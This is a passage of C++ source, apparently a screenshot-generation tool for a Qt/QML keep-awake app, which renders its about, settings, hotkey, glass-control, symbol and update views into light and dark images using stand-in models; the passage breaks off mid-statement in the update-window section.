#include "Beamwisp/Services/Activity/ActivityLogModel.hpp"
#include "Beamwisp/Services/Agents/AgentHookConnections.hpp"
#include "Beamwisp/Services/Agents/AwayWatch.hpp"
#include "Beamwisp/Services/Agents/FileManagerActions.hpp"
#include "Beamwisp/Services/AppIcons/AppIconCache.hpp"
#include "Beamwisp/Services/ClosedLid/ClosedLidController.hpp"
#include "Beamwisp/Services/HotKeys/HotKeyCenter.hpp"
#include "Beamwisp/Services/KeepAwakeModel/KeepAwakeModel.hpp"
#include "Beamwisp/Services/LoginItem/LoginItem.hpp"
#include "Beamwisp/Services/LoginItem/LoginItemService.hpp"
#include "Beamwisp/Views/ActivitySettings/ActivitySettingsTabModel.hpp"
#include "Beamwisp/Views/AdvancedSettings/AdvancedSettingsModel.hpp"
#include "Beamwisp/Views/AdvancedSettings/DriveKeepAliveSectionModel.hpp"
#include "Beamwisp/Views/AgentViews/AgentHooksSectionModel.hpp"
#include "Beamwisp/Views/AgentViews/AgentsSettingsSectionModel.hpp"
#include "Beamwisp/Views/AgentViews/AwayRecapCardModel.hpp"
#include "Beamwisp/Views/AutomationSettings/AutomationSettingsModel.hpp"
#include "Beamwisp/Views/AutomationSettings/CommandLineSectionModel.hpp"
#include "Beamwisp/Views/AwakeExplainer/AwakeExplainer.hpp"
#include "Beamwisp/Views/AwakeExplainer/ExplainerSectionModel.hpp"
#include "Beamwisp/Views/ClosedLid/ClosedLidSettingsSectionModel.hpp"
#include "Beamwisp/Views/EventHooks/EventHooksSectionModel.hpp"
#include "Beamwisp/Views/GeneralSettings/GeneralSettingsModel.hpp"
#include "Beamwisp/Views/HotKeys/HotKeyRecorderModel.hpp"
#include "Beamwisp/Views/KeepAwakeWhile/ProcessPickerViewModel.hpp"
#include "Beamwisp/Views/NotificationSettings/NotificationSettingsModel.hpp"
#include "Beamwisp/Views/OnboardingView/OnboardingViewModel.hpp"
#include "Beamwisp/Views/Panel/CustomEditorModel.hpp"
#include "Beamwisp/Views/Panel/DisplayRowModel.hpp"
#include "Beamwisp/Views/Panel/DurationSectionModel.hpp"
#include "Beamwisp/Views/Panel/HolderListModel.hpp"
#include "Beamwisp/Views/Panel/MoreSectionModel.hpp"
#include "Beamwisp/Views/Panel/PanelContentModel.hpp"
#include "Beamwisp/Views/Panel/PanelHeaderModel.hpp"
#include "Beamwisp/Views/Panel/SafetyNoticeModel.hpp"
#include "Beamwisp/Views/Panel/SessionRowModel.hpp"
#include "Beamwisp/Views/Panel/UntilEditorModel.hpp"
#include "Beamwisp/Views/RunningApps/AppPickerModel.hpp"
#include "Beamwisp/Views/SafetySettings/SafetySettingsModel.hpp"
#include "Beamwisp/Views/ScheduledRuns/ScheduledRunsSectionModel.hpp"
#include "Beamwisp/Views/SessionsSettings/DurationSettingsModel.hpp"
#include "Beamwisp/Views/SettingsBackup/BackupSettingsSectionModel.hpp"
#include "Beamwisp/Views/SettingsWindow/SettingsViewModel.hpp"
#include "Beamwisp/Views/StatusItem/AppIcon.hpp"
#include "BeamwispKit/Agents/AgentActivityTracker.hpp"
#include "BeamwispKit/Agents/AgentDefaults.hpp"
#include "BeamwispKit/Alerts/AlertDefaults.hpp"
#include "BeamwispKit/ClosedLid/ClosedLidPreference.hpp"
#include "BeamwispKit/Drives/DriveKeepAliveDefaults.hpp"
#include "BeamwispKit/Power/FakePowerAssertions.hpp"
#include "BeamwispKit/Preferences/BeamwispDefaults.hpp"
#include "BuildInfo.hpp"
#include "Foundation/InMemoryDefaultsBackend.hpp"
#include "Linux/Keys/X11KeyGrabs.hpp"
#include "Linux/Loop/PollLoop.hpp"
#include "VorlanexUI/Help/VorlanexAboutModel.hpp"
#include "VorlanexUI/Help/VorlanexAppIdentity.hpp"
#include "VorlanexUI/OnboardingShell/VorlanexOnboardingContent.hpp"
#include "VorlanexUI/OnboardingShell/VorlanexOnboardingModel.hpp"
#include "VorlanexUI/Settings/VorlanexAppearanceSettingsModel.hpp"
#include "VorlanexUI/Snapshot/AnimationClock.hpp"
#include "VorlanexUI/Snapshot/VorlanexSnapshot.hpp"
#include "VorlanexUI/Symbols/VorlanexSymbols.hpp"
#include "VorlanexUI/Theme/VorlanexThemeStore.hpp"
#include "VorlanexUI/Type/VorlanexFont.hpp"
#include "VorlanexUpdates/Views/UpdateAvailableModel.hpp"
#include "VorlanexUpdates/Views/UpdateWindowModel.hpp"
#include "VorlanexUpdates/Views/UpdatesSettingsModel.hpp"
#include "support/Beamwisp/ListedAwakeSources.hpp"
#include "support/Beamwisp/ManualWallClock.hpp"
#include "support/Beamwisp/QueueGate.hpp"
#include "support/Beamwisp/RecordingModelServices.hpp"
#include "support/Linux/FakeProcTree.hpp"
#include "support/Linux/RecordingSystemServices.hpp"
#include "support/ScopedUserContext.hpp"
#include "support/TemporaryFolder.hpp"
#include "support/TestDates.hpp"
#include "support/Updates/RecordingUpdateFramework.hpp"
#include "widget/KeepAwakeWidgetView.hpp"

#include <QFont>
#include <QGuiApplication>
#include <QIcon>
#include <QPixmap>
#include <QQmlComponent>
#include <QQmlEngine>
#include <QQuickItem>
#include <QQuickStyle>
#include <QQuickWindow>
#include <QSurfaceFormat>
#include <QTimer>
#include <QtQml/qqmlextensionplugin.h>

#include <cstdlib>
#include <fstream>
#include <iostream>
#include <string_view>

// The QML modules are static plugins, so they have to be named here to be linked in and
// registered; without that, `import Vorlanex` and its like would fail when a view is created. The
// macros stand outside the anonymous namespace because they refer to symbols defined in the
// plugins.
Q_IMPORT_QML_PLUGIN(BeamwispPlugin)
Q_IMPORT_QML_PLUGIN(VorlanexPlugin)
Q_IMPORT_QML_PLUGIN(VorlanexUpdatesPlugin)
Q_IMPORT_QML_PLUGIN(BeamwispWidgetPlugin)

// RuleEditorShots.cpp
void renderRuleEditorViews(QQmlEngine& engine, const vorlanex::VorlanexSnapshot& snapshot, const QString& into);

namespace {

using namespace vorlanex;

// Makes a module's view with its initial properties; a failure is reported and gives nothing.
class Views {
public:
    // Keeps a reference to the engine, which must outlive this object and the items it makes.
    explicit Views(QQmlEngine& engine) : m_engine(engine) {}

    // `file` in the UI library's module, or "Beamwisp/<file>" in the application's.
    QQuickItem* make(const QString& file, const QVariantMap& properties) {
        // A slash in the name marks a path that already names its module. "VorlanexAboutView.qml"
        // becomes Vorlanex/VorlanexAboutView.qml, while "Beamwisp/HotKeyRecorder.qml" and
        // "VorlanexUpdates/UpdateWindow.qml" stay as they are.
        const QString path = file.contains(QLatin1Char('/')) ? file : QStringLiteral("Vorlanex/") + file;
        // A resource URL is loaded synchronously, so the component is ready, or has failed, by the
        // time create uses it on the next line.
        QQmlComponent component(&m_engine, QUrl(QStringLiteral("qrc:/qt/qml/") + path));
        return create(component, properties);
    }
    // A sheet written in QML here, showing several pieces at once.
    QQuickItem* sheet(const char* qml, const QVariantMap& properties = {}) {
        QQmlComponent component(&m_engine);
        // The source has no file of its own, so a sheet reaches its types through import
        // statements, which the engine resolves by its import path. Syntax errors surface in
        // create, like those of a file.
        component.setData(qml, QUrl());
        return create(component, properties);
    }

private:
    static QQuickItem* create(QQmlComponent& component, const QVariantMap& properties) {
        // The properties are set as part of creation because many views declare theirs `required`:
        // creation fails when one is missing, and setting it afterwards would be too late. The
        // caller owns the item that comes back.
        auto* item = qobject_cast<QQuickItem*>(component.createWithInitialProperties(properties));
        // Read after creation, so the list covers loading as well as creation. The run carries on
        // after an error; the null item is what tells the caller.
        for (const auto& error : component.errors()) std::cerr << error.toString().toStdString() << "\n";
        return item;
    }

    QQmlEngine& m_engine;
};

// A keep-awake model of the pictures over stand-ins, with the panel's section models over it;
// its clock stands still.
struct PanelModels {
    // The models are built in the order the members are declared, not in the order of this list:
    // clock, queue, defaults and the recording services come first, since the keep-awake model is
    // given them, and the section models last, since they are given the model. Destruction runs
    // the other way, so the sections go before the model and the model before its services. Keep
    // that order when adding a member.
    explicit PanelModels(beamwisp::FixedUserContext& user)
        : clock(user.now(), &user),
          model(std::make_shared<beamwisp::FakePowerAssertions>(), *defaults,
                beamwisp::KeepAwakeSystem{clock, queue, power, thermal, clockChanges, &events, &idle, &notifications}),
          sessionRow(model, clock),
          durations(model, clock, user),
          display(model),
          safety(model, clock, user),
          content(model, clock, nullptr, {}, [] {}),
          header(model, clock, nullptr),
          holders(model, clock, user, nullptr),
          more(model),
          automation(model) {
        // The model is started and its queue emptied at once, so a picture taken with no further
        // calls shows a model at rest rather than one halfway through starting.
        model.startUp();
        queue.drain();
    }
    // Runs the work the model has put on the manual queue. Call it after a start, a power change
    // or a new holder and before drawing; otherwise the sections may still show the state before
    // that change.
    void settle() { queue.drain(); }

    // Holds a pointer to the user context as well as its time, so the context passed to the
    // constructor must outlive this struct. In run that is `user`, declared before the first
    // PanelModels.
    beamwisp::test::ManualWallClock clock;
    beamwisp::ManualMainQueue queue;
    beamwisp::NotificationCenter center;
    // A separate in-memory store for each PanelModels, so the settings of one pictured panel don't
    // reach another. It is built over `center`, which therefore has to be declared above it.
    std::unique_ptr<beamwisp::UserDefaults> defaults = beamwisp::UserDefaults::inMemory(center);
    beamwisp::test::RecordingPowerSource power;
    beamwisp::test::RecordingThermalState thermal;
    beamwisp::test::RecordingClockChanges clockChanges;
    beamwisp::test::RecordingSystemEvents events;
    beamwisp::test::RecordingIdleTime idle;
    beamwisp::test::RecordingNotifications notifications;
    beamwisp::KeepAwakeModel model;
    beamwisp::SessionRowModel sessionRow;
    beamwisp::DurationSectionModel durations;
    beamwisp::DisplayRowModel display;
    beamwisp::SafetyNoticeModel safety;
    beamwisp::PanelContentModel content;
    beamwisp::PanelHeaderModel header;
    beamwisp::HolderListModel holders;
    beamwisp::MoreSectionModel more;
    beamwisp::AutomationSwitchModel automation;
};

// The section models of a stand-in model, as QML reads them.
QVariantMap sectionModels(PanelModels& models) {
    // The map holds plain pointers into `models` and owns nothing, so the PanelModels must outlive
    // the view it is given to. The keys are names that QML reads: PanelView.qml takes them as
    // initial properties, and the sheet of sections reads them as sheet.timed.sessionRow and the
    // like. Renaming one here means renaming it there.
    return {
        {"sessionRow", QVariant::fromValue(&models.sessionRow)}, {"durations", QVariant::fromValue(&models.durations)},
        {"display", QVariant::fromValue(&models.display)},       {"safety", QVariant::fromValue(&models.safety)},
        {"content", QVariant::fromValue(&models.content)},       {"header", QVariant::fromValue(&models.header)},
        {"holders", QVariant::fromValue(&models.holders)},       {"more", QVariant::fromValue(&models.more)},
        {"automation", QVariant::fromValue(&models.automation)}};
}

// The file manager of the pictures: nothing is shown.
class NoFiles final : public beamwisp::FileManagerActions {
public:
    // Both calls are empty so that rendering can't start a file manager on the machine that makes
    // the pictures, while the models still get an object to call.
    void showItem(const std::filesystem::path&) override {}
    void openFolder(const std::filesystem::path&) override {}
};

// Renders every view into `folder`, or with `check` lays each out and tells what is cut in it on
// standard error; non-zero when anything is cut or a picture comes out blank.
int run(const QString& folder, bool check) {
    // Made before the first window, so that every animation of the pictures plays on it.
    AnimationClock clock;
    // Set before the defaults, the theme store and the views are made, so that they all see the
    // same application identity.
    VorlanexAppIdentity::configure("beamwisp", "Beamwisp");
    auto defaults = beamwisp::UserDefaults::inMemory();
    // The snapshot takes its folder, its mode and its filter from a defaults store, so the command
    // line's choices are written into one here. The store is in memory, which keeps the user's own
    // settings out of the pictures and the pictures' settings out of the user's.
    defaults->set(VorlanexSnapshot::directoryKey, folder.toStdString());
    defaults->set(VorlanexSnapshot::checkKey, check);
    // An unset variable leaves the key absent, so no filter is stored. A set one is passed on as
    // it stands; its meaning is left to the snapshot.
    if (const char* only = std::getenv("VORLANEX_SNAPSHOTS_ONLY")) defaults->set(VorlanexSnapshot::onlyKey, only);

    // Declared before the store, which is built on it, and the store before the engine. Locals are
    // destroyed in reverse, so the views and the engine go first and the theme they read goes
    // after them.
    AppearanceEnvironment desktop;
    VorlanexThemeStore store(*defaults, desktop);
    // The shared pointer refers to a local, so it is cleared again at the end of run, before
    // `store` goes out of scope. Code that returns early between the two has to clear it as well.
    VorlanexThemeStore::setShared(&store);
    store.apply();

    QQmlEngine engine;
    // The modules are compiled into the resources under this path. It lets `import Vorlanex` in
    // the inline sheets find its module, and matches the prefix that Views::make puts before a
    // file name.
    engine.addImportPath(QStringLiteral("qrc:/qt/qml"));
    // The engine takes ownership of the provider, so it isn't deleted here. It is registered
    // before the first view, since a symbol asked for earlier would find no provider under that
    // name.
    engine.addImageProvider(QString::fromLatin1(VorlanexSymbols::providerName), new VorlanexSymbolProvider);
    Views views(engine);
    const VorlanexSnapshot snapshot(*defaults, store, clock,
                                    VorlanexSnapshot::debugStream(std::getenv(VorlanexSnapshot::debugVariable)));
    // The folder is read back from the snapshot rather than taken from `folder`, so both use one
    // value; with none set, the pictures go to the current directory. Later code adds a slash and
    // a name to it.
    const QString into = QString::fromStdString(snapshot.requestedDirectory().value_or("."));

    // The pattern of most pictures here: the function makes a fresh model and view when the
    // snapshot asks for one, and the size, file name, folder and window title follow. It captures
    // by reference, which works because renderBoth finishes with it before returning.
    snapshot.renderBoth(
        [&](const AppearanceEnvironment&) -> QQuickItem* {
            auto* model = new VorlanexAboutModel(
                QStringLiteral("Beamwisp"), QStringLiteral("Keep Awake"),
                {QString::fromUtf8(beamwisp::BuildInfo::shortVersion), QString::fromUtf8(beamwisp::BuildInfo::build),
                 QString::fromUtf8(beamwisp::BuildInfo::copyright), beamwisp::AppIcon::url(192)});
            QQuickItem* view =
                views.make(QStringLiteral("VorlanexAboutView.qml"), {{"model", QVariant::fromValue(model)}});
            // The view becomes the model's parent, so deleting the view deletes the model too and
            // nothing piles up over the run. The model can't be a local, because the view still
            // reads it after this function has returned.
            if (view) model->setParent(view);
            return view;
        },
        QSize(340, 300), QStringLiteral("about"), into, QStringLiteral("About Beamwisp"));

    const auto appearanceSection = [&](const AppearanceEnvironment& drawnIn) -> QQuickItem* {
        // The model is given the appearance being drawn, not the desktop's, so its choices match
        // the picture around it. The function is used again at the end of run under another theme;
        // it holds the store by reference and so sees the theme of that moment.
        auto* model = new VorlanexAppearanceSettingsModel(store, drawnIn);
        QQuickItem* view =
            views.make(QStringLiteral("VorlanexAppearanceSettings.qml"), {{"model", QVariant::fromValue(model)}});
        if (view) model->setParent(view);
        return view;
    };
    snapshot.renderBoth(appearanceSection, QSize(560, 340), QStringLiteral("settings-appearance"), into,
                        QStringLiteral("Settings"));
    // The shortcut recorders as the General tab shows them: toggle bound (and, with no global
    // shortcuts in this session, warning so), openPanel not; and the onboarding's toggle recorder,
    // unbound, offering the suggestion.
    beamwisp::HotKeyCenter hotKeys(std::make_unique<beamwisp::UnavailableKeyGrabs>());
    // Builds the function that draws one recorder. Its three parameters are copied into the
    // result, which is called after this one has returned; the locals of run are taken by
    // reference. `hotKeys` outlives these pictures and also serves the General tab and the welcome
    // page further down.
    const auto recorder = [&](beamwisp::HotKeyTarget target, bool suggests, const char* stored) {
        return [&, target, suggests, stored](const AppearanceEnvironment&) -> QQuickItem* {
            // The same shortcuts go into the defaults and the centre before the model is made,
            // because the model is given both. Setting one alone would let the recorder show a
            // shortcut that the centre knows nothing of.
            defaults->set(beamwisp::BeamwispDefaults::hotKeys, std::string(stored));
            hotKeys.apply(beamwisp::HotKeyMap::fromStoredString(stored));  // no display here: a bound one warns
            auto* model = new beamwisp::HotKeyRecorderModel(target, suggests, *defaults, hotKeys, [] {});
            QQuickItem* view =
                views.make(QStringLiteral("Beamwisp/HotKeyRecorder.qml"), {{"model", QVariant::fromValue(model)}});
            if (view) model->setParent(view);
            return view;
        };
    };
    // The first two pictures store the same text and differ in the target: it binds `toggle`, so
    // the recorder for that target shows a shortcut, while the one for `openPanel` finds none
    // under its own name and is drawn unbound. The bound one is given 10 more in height for its
    // warning.
    snapshot.renderBoth(recorder(beamwisp::HotKeyTarget::toggle, false, "toggle=11:0"), QSize(480, 70),
                        QStringLiteral("hotkey-recorder-bound"), into, QStringLiteral("Settings"));
    snapshot.renderBoth(recorder(beamwisp::HotKeyTarget::openPanel, false, "toggle=11:0"), QSize(480, 60),
                        QStringLiteral("hotkey-recorder-unbound"), into, QStringLiteral("Settings"));
    snapshot.renderBoth(recorder(beamwisp::HotKeyTarget::toggle, true, ""), QSize(480, 60),
                        QStringLiteral("hotkey-recorder-suggestion"), into, QStringLiteral("Welcome"));

    // The glass surfaces: material panels (raised; flat with a tint), a panel under reduce
    // transparency, cards at rest and under increased contrast, and a shadow-only layer alone.
    // A sheet whose parts can be drawn under two more appearances of the same scheme: `solid`
    // (reduce transparency) and `contrast` (increased contrast), handed in as properties.
    const auto withSolidAndContrast = [&](const char* qml, const AppearanceEnvironment& drawnIn) -> QQuickItem* {
        // Both extra appearances copy the darkness of the one being drawn, so they change with the
        // light and dark pictures. They differ in one flag: the last one reduces transparency
        // here, the second one raises contrast below. They are objects of their own because a
        // sheet shows these variants next to the ordinary controls in a single picture.
        auto* solid = new AppearanceEnvironment;
        solid->setDesktop({drawnIn.dark(), false, false, true});
        auto* contrast = new AppearanceEnvironment;
        contrast->setDesktop({drawnIn.dark(), true, false, false});
        QQuickItem* view =
            views.sheet(qml, {{"solid", QVariant::fromValue(solid)}, {"contrast", QVariant::fromValue(contrast)}});
        // The sheet refers to both appearances for as long as it is shown, so they are tied to its
        // life rather than to this function's. A sheet passed in here has to declare `solid` and
        // `contrast`, as those are set by name.
        if (view) {
            solid->setParent(view);
            contrast->setParent(view);
        }
        return view;
    };
    const auto glassSheet = [&](const AppearanceEnvironment& drawnIn) -> QQuickItem* {
        // Setting ThemeScope.environment on an Item changes the appearance for what is inside it,
        // so the "Solid" and "Card, contrast" cells wrap their glass in one while their neighbours
        // keep the sheet's own. The blue bar along the top lies behind the glass so that its
        // translucency can be seen.
        constexpr const char* qml = R"(
            import QtQuick
            import Vorlanex
            Rectangle {
                id: sheet
                required property var solid
                required property var contrast
                color: ThemeScope.dark ? "#1b1b1a" : "#e9e9e6"
                Rectangle { x: 0; y: 0; width: 640; height: 24; color: "#3f7fbf" }
                Grid {
                    x: 24; y: 36; columns: 3; spacing: 36
                    SoftGlassPanel { radius: 22; width: 170; height: 96; VorlanexText { x: 16; y: 14; text: "Panel" } }
                    SoftGlassPanel {
                        radius: 22; width: 170; height: 96; elevation: SoftElevation.Flat; tint: "#3f7fbf"
                        VorlanexText { x: 16; y: 14; text: "Flat, tinted" }
                    }
                    Item {
                        width: 170; height: 96; ThemeScope.environment: sheet.solid
                        SoftGlassPanel {
                            anchors.fill: parent; radius: 22; material: SoftGlassMaterial.Clear
                            VorlanexText { x: 16; y: 14; text: "Solid" }
                        }
                    }
                    SoftGlassCard { width: 170; height: 96; VorlanexText { text: "Card" } }
                    Item {
                        width: 170; height: 96; ThemeScope.environment: sheet.contrast
                        SoftGlassCard { anchors.fill: parent; VorlanexText { text: "Card, contrast" } }
                    }
                    SoftShadowOnly { width: 170; height: 96; radius: 16; shadow: SoftGlass.shadow(SoftElevation.Floating, ThemeScope.dark) }
                }
            }
        )";
        return withSolidAndContrast(qml, drawnIn);
    };
    snapshot.renderBoth(glassSheet, QSize(640, 300), QStringLiteral("glass-surfaces"), into, QStringLiteral("Glass"));

    // Light and dark, after the views' own entrances (staggered, springing) have ended.
    const auto renderSettled = [&](const VorlanexSnapshot::View& view, QSize size, const QString& name,
                                   const QString& title) {
        // Light is drawn before dark, and the two files differ in the ending: "hud" gives
        // hud-light.png and hud-dark.png in `into`. A view function therefore runs again for the
        // second picture and must start from the same state. The 6.0 is the time allowed for
        // entrances to finish.
        for (const bool dark : {false, true})
            snapshot.render(view, size,
                            into + QLatin1Char('/') + name +
                                (dark ? QStringLiteral("-dark.png") : QStringLiteral("-light.png")),
                            dark, title, 6.0);
    };
    // The glass controls in the states that matter: the capsule's prominences and sizes, its
    // keycap, disabled and under increased contrast; icon buttons round, square with a resting
    // fill, and disabled; segmented controls (under increased contrast, and with a selection
    // outside the options); docks on a panel and, under reduce transparency, inset.
    const auto controlsSheet = [&](const AppearanceEnvironment& drawnIn) -> QQuickItem* {
        // The contrast variants sit in the same rows as the ordinary controls so that the two can
        // be compared. The second segmented control selects "Year", which is not among its
        // options, to show that it then marks none of them.
        return withSolidAndContrast(R"(
            import QtQuick
            import Vorlanex
            Rectangle {
                id: sheet
                required property var solid
                required property var contrast
                color: ThemeScope.dark ? "#1c1c1c" : "#f6f6f6"
                Column {
                    x: 24; y: 20; spacing: 18
                    Row {
                        spacing: 8
                        SoftCapsuleButton { text: "Small"; size: SoftCapsuleSize.Small; anchors.verticalCenter: parent.verticalCenter }
                        SoftCapsuleButton { text: "Regular"; anchors.verticalCenter: parent.verticalCenter }
                        SoftCapsuleButton { text: "Large"; size: SoftCapsuleSize.Large; anchors.verticalCenter: parent.verticalCenter }
                        SoftCapsuleButton { text: "Accent"; prominence: SoftProminence.Accent; anchors.verticalCenter: parent.verticalCenter }
                        SoftCapsuleButton { text: "Search"; prominence: SoftProminence.Secondary; keycap: "⌘K"; anchors.verticalCenter: parent.verticalCenter }
                        SoftCapsuleButton { text: "Off"; prominence: SoftProminence.Secondary; enabled: false; anchors.verticalCenter: parent.verticalCenter }
                        Row {
                            spacing: 8; ThemeScope.environment: sheet.contrast
                            SoftCapsuleButton { text: "Contrast"; prominence: SoftProminence.Secondary; anchors.verticalCenter: parent.verticalCenter }
                        }
                    }
                    Row {
                        spacing: 8
                        SoftIconButton { symbol: "gearshape"; text: "Settings" }
                        SoftIconButton { symbol: "square.and.arrow.up"; text: "Share"; cornerRadius: 8; showsRestingFill: true }
                        SoftIconButton { symbol: "plus"; text: "Attach"; showsRestingFill: true }
                        SoftIconButton { symbol: "video"; text: "Video"; showsRestingFill: true; enabled: false }
                        SoftSegmented { options: ["Day", "Week", "Month"]; selection: "Week" }
                        SoftSegmented { options: ["Day", "Week"]; selection: "Year" }
                        SoftSegmented { options: ["On", "Off"]; selection: "On"; ThemeScope.environment: sheet.contrast }
                    }
                    Row {
                        spacing: 16
                        SoftInputDock {
                            width: 300
                            leading: [SoftIconButton { symbol: "plus"; text: "Attach" }]
                            trailing: [SoftCapsuleButton { text: "Send"; prominence: SoftProminence.Accent }]
                            SoftDockTextField { placeholder: "Message" }
                        }
                        SoftInputDock {
                            width: 300; surface: SoftDockSurface.Inset; ThemeScope.environment: sheet.solid
                            SoftDockTextField { text: "Typed note" }
                        }
                    }
                }
            }
        )",
                                    drawnIn);
    };
    renderSettled(controlsSheet, QSize(820, 300), QStringLiteral("glass-controls"), QStringLiteral("Glass"));
    // The catalogue at its first display, tall enough to show every section, once its cards
    // have come in.
    renderSettled(
        [&](const AppearanceEnvironment&) {
            // The implicit height equals the height of the picture, so the catalogue is laid out
            // in full instead of being cut to a window and scrolled.
            return views.make(QStringLiteral("SoftGlassCatalog.qml"), {{"implicitHeight", 980}});
        },
        QSize(640, 980), QStringLiteral("glass-catalogue"), QStringLiteral("Glass catalogue"));

    // The flat kit: buttons (quiet, prominent, disabled), a card, a section header with a pill,
    // pills, a pulsing dot, a check mark just popped, a rolling number, rows come in one after
    // another, and an empty state with an action.
    const auto flatSheet = [&](const AppearanceEnvironment&) -> QQuickItem* {
        // The timer at the end waits for the window to be visible and then raises the trigger
        // after 200 ms: a check mark popped while the sheet is still being built would have played
        // before anyone could see it. The rest of the sheet is static, apart from the pieces that
        // animate by themselves.
        return views.sheet(R"(
            import QtQuick
            import Vorlanex
            Rectangle {
                color: ThemeScope.dark ? "#18181b" : "#f4f4f5"
                VorlanexBeamBackground { anchors.fill: parent }
                Column {
                    x: 24; y: 20; width: 300; spacing: 14
                    VorlanexSectionHeader { width: parent.width; title: "Buttons"; VorlanexPill { text: "New"; tinted: true } }
                    Row {
                        spacing: 10
                        VorlanexButton { text: "Quiet" }
                        VorlanexButton { text: "Prominent"; prominent: true }
                        VorlanexButton { text: "Disabled"; prominent: true; enabled: false }
                    }
                    VorlanexSectionHeader { width: parent.width; title: "Pills and status" }
                    Row {
                        spacing: 8
                        VorlanexPill { text: "Active"; systemImage: "sparkles"; tinted: true }
                        VorlanexPill { text: "Idle" }
                        VorlanexPulseDot { size: 8 }
                        VorlanexCheckPop { id: pop }
                        VorlanexRollingNumber { value: 42; format: function (value) { return value + " min" } }
                    }
                    VorlanexCard {
                        width: parent.width
                        lifts: false
                        VorlanexShimmer {
                            Column {
                                spacing: 6
                                Repeater {
                                    model: ["First row", "Second row", "Third row"]
                                    VorlanexAppear {
                                        required property string modelData
                                        required property int index
                                        VorlanexText { text: modelData }
                                    }
                                }
                            }
                        }
                    }
                }
                VorlanexEmptyState {
                    x: 340; y: 0; width: 300; height: 300
                    systemImage: "hand.tap"
                    title: "No sessions yet"
                    message: "Sessions you start from the panel, the command line or a rule show up here."
                    VorlanexButton { text: "Start one"; prominent: true }
                }
                // Popped a little after the window shows, so that it is in view when the picture is taken.
                Timer { running: pop.Window.window !== null && pop.Window.window.visible; interval: 200; onTriggered: pop.trigger = 1 }
            }
        )");
    };
    snapshot.renderBoth(flatSheet, QSize(640, 300), QStringLiteral("flat-kit"), into, QStringLiteral("Flat"));
    // The program's tool tip over a button, a long text wrapping.
    const auto toolTipSheet = [&](const AppearanceEnvironment&) -> QQuickItem* {
        // The tool tip is held open by `visible` and has no delay, so it needs no pointer over the
        // button. The button is placed at y 96 to leave room above it for the wrapped text.
        return views.sheet(R"(
            import QtQuick
            import Vorlanex
            Rectangle {
                color: ThemeScope.colors.background
                VorlanexButton {
                    x: 24; y: 96
                    text: "Stop Everything"
                    VorlanexToolTip {
                        text: "Ends your session and pauses automatic reasons until midnight, or until you resume them."
                        visible: true
                        delay: 0
                    }
                }
            }
        )");
    };
    renderSettled(toolTipSheet, QSize(360, 140), QStringLiteral("tool-tip"), QStringLiteral("Tool Tip"));

    // Every symbol of the table, from the icon theme or our own drawings, in the text colour.
    const auto symbolSheet = [&](const AppearanceEnvironment&) -> QQuickItem* {
        // The names come in as a property rather than being written into the sheet, so a symbol
        // added to the table appears here by itself. The caption may be shortened with an
        // ellipsis, and TextFit.elides says that this is meant, so that the check doesn't count a
        // long name as cut.
        constexpr const char* qml = R"(
            import QtQuick
            import Vorlanex
            Rectangle {
                id: sheet
                required property var names
                color: ThemeScope.colors.background
                Grid {
                    x: 16; y: 16; columns: 4; rowSpacing: 10; columnSpacing: 12
                    Repeater {
                        model: sheet.names
                        Row {
                            id: cell
                            required property string modelData
                            width: 140; spacing: 6
                            VorlanexSymbol { name: cell.modelData; size: 16; color: sheet.ThemeScope.colors.text }
                            VorlanexText { textStyle: "caption"; text: cell.modelData; width: 118; elide: Text.ElideRight; TextFit.elides: true }
                        }
                    }
                }
            }
        )";
        QStringList names;
        // The names are views into text with an explicit length, so the size is passed along:
        // conversion must not depend on a terminating zero.
        for (const auto name : VorlanexSymbols::names())
            names << QString::fromUtf8(name.data(), qsizetype(name.size()));
        return views.sheet(qml, {{"names", names}});
    };
    // Four to a row, each row 26 high: as tall as the table needs.
    const int symbolRows = static_cast<int>((VorlanexSymbols::names().size() + 3) / 4);
    snapshot.renderBoth(symbolSheet, QSize(640, 32 + 26 * symbolRows), QStringLiteral("symbols"), into,
                        QStringLiteral("Symbols"));

    // The update views: the settings section of this build (no key: not available, the reason in
    // its tool tip) and of a build that checks, the panel's row with an update waiting, and the
    // update window with its notes and after a download.
    beamwisp::test::ScopedUserContext user{beamwisp::test::utcDate("2025-03-01T12:00:00Z"),
                                           beamwisp::test::calendarIn("America/New_York").timeZone(),
                                           beamwisp::Locale("en_US")};
    // Given an empty environment and started without a key, this updater stays unavailable for the
    // whole run, which is the state the first settings picture needs. It has to be started even
    // so, since that is how it learns there is nothing to check with.
    VorlanexUpdater unconfigured{VorlanexUpdater::Environment{}};
    unconfigured.start(std::nullopt, {});
    beamwisp::test::RecordingUpdater checking;
    // Set before the settings model exists, so the section has a last check to show when it reads
    // the updater.
    checking.framework->lastCheck = beamwisp::test::utcDate("2025-03-01T22:45:00Z");
    // Lets work already posted to the Qt event loop run before the update is announced, so that
    // nothing left from the updater's construction arrives after it and changes the state being
    // drawn.
    QCoreApplication::processEvents();
    // From here on `checking` has an update waiting. The settings section, the panel's row and the
    // sheet of panel parts all draw this one updater, so its state has to be settled before the
    // first of them.
    checking.findOnSchedule(QStringLiteral("2.1"));
    // The short form of the pattern above for the update module: it makes the view and hands it
    // the model to own. Callers pass a model made on the spot with `new` and keep no other hold on
    // it. Taking a plain QObject lets one helper serve three model classes, as QML finds their
    // properties at run time.
    const auto made = [&](const char* file, QObject* model) -> QQuickItem* {
        QQuickItem* view = views.make(QStringLiteral("VorlanexUpdates/") + QString::fromLatin1(file),
                                      {{"model", QVariant::fromValue(model)}});
        model->setParent(view);
        return view;
    };
    snapshot.renderBoth(
        [&](const AppearanceEnvironment&) {
            return made("UpdatesSettingsView.qml", new UpdatesSettingsModel(unconfigured));
        },
        QSize(480, 150), QStringLiteral("settings-updates-unavailable"), into, QStringLiteral("Settings"));
    snapshot.renderBoth(
        [&](const AppearanceEnvironment&) {
            return made("UpdatesSettingsView.qml", new UpdatesSettingsModel(checking.updater));
        },
        QSize(480, 120), QStringLiteral("settings-updates"), into, QStringLiteral("Settings"));
    snapshot.renderBoth(
        [&](const AppearanceEnvironment&) {
            return made("UpdateAvailableRow.qml", new UpdateAvailableModel(checking.updater, [] {}));
        },
        QSize(300, 40), QStringLiteral("panel-update-row"), into, QStringLiteral("Beamwisp"));
    // Returns the function for one of the two states. `downloaded` is copied into it, because the
    // parameter is gone by the time the snapshot calls the result.
    const auto updateWindow = [&](bool downloaded) {
        return [&, downloaded](const AppearanceEnvironment&) {
            // A new model for each picture, because setDownloaded changes it: with a shared one,
            // the window drawn after a download would affect any picture that came later. The
            // notes hold a line break, so the window is shown with more than one line of them.
            auto* model = new UpdateWindowModel(
